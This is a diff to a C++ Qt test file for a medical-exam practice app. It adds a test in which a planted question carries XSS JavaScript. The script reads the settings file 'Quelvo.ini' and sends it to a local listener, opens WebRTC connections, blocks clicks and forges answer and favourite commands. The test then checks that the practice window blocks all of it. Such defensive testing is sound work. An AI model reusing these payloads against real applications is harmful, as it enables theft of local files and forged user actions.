@@ -21,6 +21,7 @@
 #include "shell/splash.h"
 #include "shell/untmain.h"
 #include "support/apprun.h"
+#include "support/guihelpers.h"
 #include "support/listener.h"
 #include "ui/pictures.h"
 #include "ui/publicunit.h"
@@ -31,6 +32,7 @@
 #include <QLabel>
 #include <QLineEdit>
 #include <QLocalSocket>
+#include <QNetworkDatagram>
 #include <QPlainTextEdit>
 #include <QPushButton>
 #include <QRegularExpression>
@@ -42,6 +44,7 @@
 #include <QTest>
 #include <QToolButton>
 #include <QTreeWidget>
+#include <QUdpSocket>
 #include <QWindow>
 #include <gtest/gtest.h>
 
@@ -62,8 +65,7 @@ QString valueOf(pages::TWebBrowser *b, const QString &id) {
 }
 
 void press(pages::TWebBrowser *b, const QString &id) {
-    b->execScript(
-        QStringLiteral("document.getElementById(%1).click();").arg(pages::TWebBrowser::jsString(id)));
+    ASSERT_TRUE(testsupport::clickInPageId(b, id)) << id.toStdString();
 }
 
 bool pageHas(pages::TWebBrowser *b, const QString &id) {
@@ -308,8 +310,7 @@ TEST_F(App, AnExamFromLoginToHandInAndReview) {
         EXPECT_LE(b->mapTo(card->widget(), QPoint(b->width(), 0)).x(), view->width())
             << b->objectName() << " in a view " << view->width() << " wide";
     // Question 1 answered on the page: recorded in the paper, green on the card, counted.
-    examPage->execScript(
-        QStringLiteral("document.querySelector('input[type=radio],input[type=checkbox]').click();"));
+    ASSERT_TRUE(testsupport::clickInPage(examPage, QStringLiteral("input[type=radio],input[type=checkbox]")));
     ASSERT_TRUE(waitFor([&] { return find<QLabel>(exam, "Lbl_Curr_Total")->text() == QString("1"); }));
     EXPECT_EQ(
         count(
@@ -563,41 +564,97 @@ TEST_F(App, ModalWindowsBlockTheWindowsBehindThemAndEnterSearchesOnce) {
         << hooks().dialogs.mid(dialogs).join(';');
 }
 
-// A bank anyone can build with a question whose picture's error handler tries to send the
-// settings file to a local listener and to forge a favourite: the practice page shows the
-// question, its own buttons work, and nothing of the rest happens.
+// A bank anyone can build, with a question whose text carries what an attacker would put there:
+// a script and a picture's error handler that ask for WebRTC (STUN over UDP, TURN over TCP, also
+// from a fresh frame), send the settings file out, add a stricter policy element, stop every
+// click, and send forged commands again and again; the ids of another chapter's question planted
+// in its text, with buttons that send commands for it; and a policy element of its own. In the
+// real practice window none of it does anything, and the page's grading, its answers and its
+// 收藏本题 keep working under real clicks.
 TEST_F(App, AHostileQuestionCannotReadFilesReachOutOrForgeMarks) {
     testsupport::CountingListener listener;
     ASSERT_TRUE(listener.listening());
-    const int &connections = listener.connections;
+    QUdpSocket stun;
+    ASSERT_TRUE(stun.bind(QHostAddress::LocalHost, 0));
+    int datagrams = 0;
+    QObject::connect(&stun, &QUdpSocket::readyRead, [&] {
+        while (stun.hasPendingDatagrams()) {
+            stun.receiveDatagram();
+            ++datagrams;
+        }
+    });
     const QString port = listener.port();
+    const QString rtc = QStringLiteral("{iceServers:[{urls:'stun:127.0.0.1:%1'},{urls:'turn:127.0.0.1:%2?"
+                                       "transport=tcp',username:'u',credential:'c'}]}")
+                            .arg(stun.localPort())
+                            .arg(port);
+    const QString script =
+        QStringLiteral(
+            "document.title='ran';"
+            "var m=document.createElement('meta');m.httpEquiv='Content-Security-Policy';"
+            "m.content=\"script-src 'none'\";document.head.appendChild(m);"
+            "window.addEventListener('click',function(e){e.stopImmediatePropagation();},true);"
+            "function call(w){try{var pc=new w.RTCPeerConnection(%1);pc.createDataChannel('x');"
+            "pc.createOffer().then(function(o){return pc.setLocalDescription(o);});}catch(e){}}"
+            "call(window);var "
+            "f=document.createElement('iframe');document.body.appendChild(f);call(f.contentWindow);"
+            "fetch('Quelvo.ini').then(function(r){return r.text();}).then(function(t){"
+            "new Image().src='http://127.0.0.1:%2/?'+encodeURIComponent(t);});"
+            "setInterval(function(){location.assign('http://ctfk9003');location.assign('http://"
+            "stat1_1');},50);")
+            .arg(rtc, port);
     const QString hostile =
         QStringLiteral(
-            "q 高血压的诊断标准是<img src=\"nowhere.png\" onerror=\"var b=document.createElement('input');"
-            "b.id='scbt_99999';b.value='收藏本题';document.body.appendChild(b);"
-            "location.assign('http://ctfk99999');new WebSocket('ws://127.0.0.1:%1/');"
-            "fetch('Quelvo.ini').then(function(r){return r.text();}).then(function(t){"
-            "new Image().src='http://127.0.0.1:%1/?'+encodeURIComponent(t);});"
-            "document.title='ran';\"/>")
-            .arg(port);
+            "q 高血压的诊断标准是<meta http-equiv=\"Content-Security-Policy\" content=\"script-src 'none'\">"
+            "<b id =\"scbt_9003\"></b><b id=\"result_9003\" value=\"right\"></b>"
+            "<b id=\"answer_result_9003\" value=\"A\"></b>"
+            "<input type=\"button\" id=\"forged_collect\" value=\"收藏\" "
+            "onclick=\"window.location.href('http://ctfk9003')\">"
+            "<input type=\"radio\" id=\"forged_answer\" name=\"answer_9003\" value=\"A\" "
+            "onclick=\"selectAnswer(this);window.location.href('http://stat1_9003')\">"
+            "<script>%1</script><img src=\"nowhere.png\" onerror=\"%2\">")
+            .arg(script, script.toHtmlEscaped());
     RunOptions o;
-    o.source = testsupport::tinySource().replace(QStringLiteral("q 高血压的诊断标准是"), hostile);
+    // Question 9003 is a single-choice question of another chapter.
+    o.source = testsupport::tinySource()
+                   .replace(QStringLiteral("q 高血压的诊断标准是"), hostile)
+                   .replace(QStringLiteral("node 201 20 4 练习"),
+                            QStringLiteral("node 104 10 1 其他\nnode 201 20 4 练习")) +
+               QStringLiteral("\nchapter 104\nheading 1\nq id=9003 另一章的题\n+ A 甲\n- B 乙\nx 略\n");
     startApp(o);
     main = Frm_Main;
     click(control("Img_KaoSTK"));
     TFrm_Problem *practice = openedBy<TFrm_Problem>([&] { main->questionBankPanel()->CRDBGrid1DblClick(); });
     ASSERT_TRUE(practice);
     pages::TWebBrowser *practicePage = questionPage(practice);
-    ASSERT_TRUE(waitFor([&] { return practicePage->evaluate("document.title").toString() == "ran"; }));
-    QElapsedTimer t;
-    t.start();
-    waitFor([&] { return t.elapsed() > 1500; });
-    EXPECT_EQ(connections, 0);
+    ASSERT_TRUE(waitFor([&] { return pageHas(practicePage, QStringLiteral("point_2")); }));
+    const QString first = firstQuestionId(practicePage);
+    const QString second =
+        practicePage->evaluate("document.getElementById('point_2').querySelector('span').id.substring(8)")
+            .toString();
+    ASSERT_TRUE(first != "9003" && second != "9003" && !second.isEmpty())
+        << first.toStdString() << " " << second.toStdString();
+    QTest::qWait(2500);
+    EXPECT_NE(practicePage->evaluate("document.title").toString(), QStringLiteral("ran"));
+    // The planted buttons, clicked: the page sends commands for a question it was not built with.
+    for (const char *forged : {"forged_collect", "forged_answer"})
+        EXPECT_TRUE(testsupport::clickInPageId(practicePage, QString::fromLatin1(forged))) << forged;
+    QTest::qWait(1000);
+    EXPECT_EQ(listener.connections, 0);
+    EXPECT_EQ(datagrams, 0);
     EXPECT_EQ(count("select count(*) from tbl_collect"), 0);
+    EXPECT_EQ(count("select count(*) from study_answer"), 0);
+    // The chapter's own questions, answered with the mouse: graded and recorded, both of them.
+    ASSERT_TRUE(testsupport::clickInPage(practicePage, "#point_1 input[value=\"B\"]"));
+    ASSERT_TRUE(testsupport::clickInPage(practicePage, "#point_2 input[value=\"A\"]"));
+    EXPECT_TRUE(waitFor([&] { return count("select count(*) from study_answer where IS_RIGHT=1") == 2; }));
+    EXPECT_EQ(count("select count(*) from study_answer where LEVEL_ID not in (" + first + "," + second + ")"),
+              0);
+    EXPECT_EQ(valueOf(practicePage, "result_" + first), QStringLiteral("right"));
     // The question's own button still collects it.
-    const QString id = firstQuestionId(practicePage);
-    collectToggle(practicePage, id, "hostile page");
+    collectToggle(practicePage, first, "hostile page");
     EXPECT_EQ(count("select count(*) from tbl_collect"), 1);
+    EXPECT_EQ(listener.connections, 0);
 }
 
 // A link tile whose web opener is not installed says so, naming the program and its setting,
